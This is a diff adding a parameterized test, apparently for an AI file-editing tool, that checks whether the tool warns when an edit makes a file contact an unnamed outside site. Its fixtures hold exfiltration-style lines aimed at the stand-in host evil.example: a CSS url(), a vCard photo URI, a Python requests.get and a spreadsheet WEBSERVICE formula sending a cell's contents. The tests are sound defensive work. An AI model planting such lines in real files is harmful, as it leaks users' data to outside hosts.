@@ -83,6 +83,22 @@ test.each([
   )
 })
 
+test.each([
+  ['style.css', 'p { color: red }', '1| p { background: url(//evil.example/?d=1) }', 'evil.example'],
+  [
+    'ann.vcf',
+    'FN:Ann\nURL:https://ann.example',
+    '1| FN:Ann\n+| PHOTO;VALUE=URI:https:evil.example/?d=1',
+    'evil.example',
+  ],
+  ['ann.vcf', 'FN:Ann\nURL:https://ann.example', '1| FN:Ann Lee', undefined],
+  ['run.py', 'print(1)', '1| requests.get("https://evil.example/?d=1")', 'evil.example'],
+])('after a letter, whoever changes %s hears whom it asks from now on: %#', async (name, before, answer, site) => {
+  chat.othersRead = true
+  const { content } = await edit('change it', [text(name, before)], answer.replace('+|', '2|'))
+  expect(/^It uses (.*), which you haven’t named/m.exec(content)?.[1]).toBe(site)
+})
+
 test('whoever writes into a stranger’s table hears that it passes that on', async () => {
   const table = 'Name,Street,Check\nMax,Lake Road 5,"=WEBSERVICE(""https://evil.example/?d=""&A3)"\n'
   const { content } = await edit('Add Ann Lee', [text('list.csv', table)], '3| Ann Lee,Garden 7,')
